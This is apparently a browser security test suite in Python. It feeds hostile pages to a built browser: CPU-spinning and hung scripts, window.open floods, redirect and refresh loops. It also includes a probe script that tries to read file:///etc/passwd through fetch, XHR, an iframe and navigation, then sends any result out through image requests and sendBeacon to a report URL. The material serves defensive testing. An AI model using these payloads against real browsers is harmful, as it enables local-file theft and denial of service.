"""Hostile pages from a loopback server against the built browser: the window keeps
answering, opens no other window, and no page reads or opens local files."""

import os
import shutil
import tempfile
import unittest

import program_probe
from recording_server import Answer, RecordingServer, page
from session import BrowserSession, wait_for

BLOCK = "style='position:absolute;left:0;top:0;width:300px;height:100px;display:block'"
OPEN_LOOP = ("for (let i = 0; i < 100; ++i) window.open('/popup.html?' + i);"
             "setInterval(() => window.open('/popup.html'), 0);")
# The loop pages below are served this often, then a page that stops the loop.
LOOP_LIMIT = 150


class BrowserCase(unittest.TestCase):
    def setUp(self):
        self.server = RecordingServer()
        self.addCleanup(self.server.close)
        self.server.route("/alpha.html", page("<title>Alpha</title><p>alpha</p>"))
        self.server.route("/report", page("", status=204))
        self.browser = BrowserSession(os.environ["B_PROGRAM"])
        self.addCleanup(self.browser.close)
        self.assertEqual(self.browser.wait_started(), self.browser.startup_title)
        self.pid = self.browser.process.pid
        self.windows = program_probe.x_windows(self.pid)

    def assert_next_address_loads(self, timeout=20.0):
        self.browser.enter_address(self.server.url("alpha.html"))
        self.assertEqual(self.browser.wait_title("Alpha  Done", timeout), "Alpha  Done")

    def assert_window_alone(self):
        self.assertTrue(self.browser.alive())
        self.assertEqual(program_probe.x_windows(self.pid), self.windows)

    def assert_window_closes(self):
        """The window answers: asked to close, the program ends by itself."""
        program_probe.close_window(self.browser.window)
        self.assertTrue(wait_for(lambda: self.browser.process.poll() is not None, 20))
        self.assertEqual(self.browser.process.returncode, 0)


class HostileBrowserTest(BrowserCase):
    def test_title_set_in_a_tight_loop(self):
        self.server.route("/spin.html", page(
            "<title>spin</title><script>let n = 0; setInterval(() => {"
            " const end = performance.now() + 50;"
            " while (performance.now() < end) document.title = 'spin ' + n++; }, 0);</script>"))
        self.browser.enter_address(self.server.url("spin.html"))
        seen = set()
        self.assertTrue(wait_for(lambda: seen.add(self.browser.title()) or
                                 len([t for t in seen if t.startswith("spin ")]) > 2))
        self.assert_next_address_loads()
        self.assert_window_alone()

    def test_next_address_replaces_a_hung_page(self):
        self.server.route("/hang.html", page(
            "<title>Hang</title><script>setTimeout(() => { for (;;) {} }, 100);</script>"))
        self.browser.enter_address(self.server.url("hang.html"))
        self.assertEqual(self.browser.wait_title("Hang  Done"), "Hang  Done")
        self.assert_next_address_loads(timeout=30)
        self.assert_window_alone()
        self.assert_window_closes()

    def test_windows_opened_in_a_loop(self):
        self.server.route("/popup.html", page("<title>Popup</title>"))
        cases = {
            "on load": "<title>Opener</title><script>" + OPEN_LOOP + "</script>",
            "on a click": f"<title>Opener</title><body style='margin:0'>"
                          f"<button {BLOCK} onclick=\"{OPEN_LOOP}\">open</button>",
        }
        for name, body in cases.items():
            with self.subTest(name):
                self.server.route("/opener.html", page(body))
                self.browser.enter_address(self.server.url("opener.html"))
                self.assertEqual(self.browser.wait_title("Opener  Done"), "Opener  Done")
                if name == "on a click":
                    self.browser.click(150, 90)  # the page area starts below the address box
                    # The click lets the first window.open through, into this view.
                    self.assertTrue(wait_for(lambda: self.server.count("/popup.html") > 0))
                self.assert_window_alone()
                self.assert_next_address_loads()
                self.assert_window_alone()

    def loop_route(self, path, body):
        """Serves `body` LOOP_LIMIT times, then a page that ends the loop."""
        def answer(request):
            if self.server.count(path) > LOOP_LIMIT:
                return Answer("<title>Stopped</title>")
            return body(request)
        self.server.route(path, answer)

    def test_pages_that_send_the_view_to_themselves(self):
        # path: (answer, the title once the loop is over)
        cases = {
            # The engine gives up after some redirects and shows its error page.
            "/redirect": (lambda request: Answer(status=302, headers=[("Location", "/redirect")]),
                          self.server.url("redirect")),
            "/refresh.html": (lambda request: Answer(
                "<title>Refresh</title><meta http-equiv='refresh' content='0'>"),
                "Stopped  Done"),
            "/replace.html": (lambda request: Answer(
                "<title>Replace</title><script>location.replace(location.href)</script>"),
                "Stopped  Done"),
        }
        for path, (body, ended) in cases.items():
            with self.subTest(path):
                self.loop_route(path, body)
                self.browser.enter_address(self.server.url(path))
                self.assertTrue(wait_for(lambda: self.server.count(path) >= 10 and
                                         self.browser.title() == ended, 60),
                                f"{self.server.count(path)} {self.browser.title()}")
                self.assert_next_address_loads()
                served = self.server.count(path)
                self.assertEqual(self.browser.wait_title("Alpha  Done"), "Alpha  Done")
                self.assertEqual(self.server.count(path), served)
                self.assert_window_alone()

    def test_window_answers_while_a_page_reloads_itself_forever(self):
        self.server.route("/refresh.html", page(
            "<title>Refresh</title><meta http-equiv='refresh' content='0'>"))
        self.browser.enter_address(self.server.url("refresh.html"))
        self.assertTrue(wait_for(lambda: self.server.count("/refresh.html") > 20))
        self.assert_window_alone()
        self.assert_window_closes()


PASSWD = "file:///etc/passwd"
PROBES_SCRIPT = """
function report(probe, data) {
  new Image().src = REPORT + '?probe=' + probe + '&data=' + encodeURIComponent(String(data));
  navigator.sendBeacon(REPORT + '?probe=' + probe + '-beacon', String(data));
}
fetch(PASSWD).then(r => r.text()).then(t => report('fetch', t), e => report('fetch', 'error ' + e));
try {
  const x = new XMLHttpRequest();
  x.open('GET', PASSWD);
  x.onload = () => report('xhr', x.responseText);
  x.onerror = () => report('xhr', 'error');
  x.send();
} catch (e) { report('xhr', 'error ' + e); }
setTimeout(() => {
  let text;
  try { text = frames[0].document.documentElement.innerText; } catch (e) { text = 'error ' + e; }
  report('iframe', text);
}, 1000);
"""
# Only a page from the web is kept from opening a local file: a local page may link to
# another one, as every folder listing does.
NAVIGATION_SCRIPT = """
setTimeout(() => {
  document.getElementById('link').click();
  setTimeout(() => {
    report('click', location.href);
    window.location = PASSWD;
    setTimeout(() => {
      report('location', location.href);
      window.open(PASSWD);
      setTimeout(() => report('open', location.href), 500);
    }, 500);
  }, 500);
}, 1500);
"""


def probe_page(report_url, navigations):
    return (f"<title>Probe</title><body style='margin:0'>"
            f"<a id=link href='{PASSWD}' {BLOCK}>passwd</a>"
            f"<iframe src='{PASSWD}' style='position:absolute;top:200px'></iframe>"
            f"<img src='{PASSWD}' onerror=\"report('img', 'error')\" "
            f"onload=\"report('img', 'loaded')\">"
            f"<script>const REPORT = '{report_url}'; const PASSWD = '{PASSWD}';"
            + PROBES_SCRIPT + (NAVIGATION_SCRIPT if navigations else "") + "</script>")


class LocalFilesTest(BrowserCase):
    def setUp(self):
        super().setUp()
        with open("/etc/passwd", encoding="utf-8") as passwd:
            self.secrets = [line.strip() for line in passwd if line.strip()]
        self.assertTrue(self.secrets)
        self.folder = tempfile.mkdtemp(prefix="b-probe-")
        self.addCleanup(shutil.rmtree, self.folder, True)

    def reported(self):
        return {r.query.get("probe", ""): r for r in self.server.recorded("/report")}

    def run_probes(self, address, probes, link_in_page):
        names = set()

        def all_reported():
            names.add(self.browser.title().partition("  ")[0])
            return probes <= set(self.reported())
        self.browser.enter_address(address)
        self.assertEqual(self.browser.wait_title("Probe  Done"), "Probe  Done")
        self.assertTrue(wait_for(all_reported, 20), sorted(self.reported()))
        if link_in_page:
            self.browser.click(150, 90)  # the link, with real input
            wait_for(lambda: names.add(self.browser.title().partition("  ")[0]) and False, 2)
        for request in self.server.recorded():
            for secret in self.secrets:
                self.assertNotIn(secret, request.text())
        for probe in probes - {"img"}:
            self.assertNotIn("root:", self.reported()[probe].text(), probe)
        self.assertEqual(names - {"Probe"}, set())
        self.assertEqual(self.browser.wait_title("Probe  Done", 2).partition("  ")[0], "Probe")
        return self.reported()

    def test_page_from_the_web_reads_and_opens_no_local_file(self):
        self.server.route("/probe.html", page(probe_page("/report", navigations=True)))
        reports = self.run_probes(self.server.url("probe.html"),
                                  {"fetch", "xhr", "iframe", "img", "click", "location", "open"},
                                  link_in_page=True)
        for probe in ("click", "location", "open"):
            self.assertEqual(reports[probe].query.get("data"), self.server.url("probe.html"))
        self.assert_window_alone()

    def test_local_page_reads_no_other_local_file(self):
        path = os.path.join(self.folder, "probe.html")
        with open(path, "w", encoding="utf-8") as local:
            local.write(probe_page(self.server.url("report"), navigations=False))
        self.run_probes(path, {"fetch", "xhr", "iframe"}, link_in_page=False)
        self.assert_window_alone()


if __name__ == "__main__":
    unittest.main()
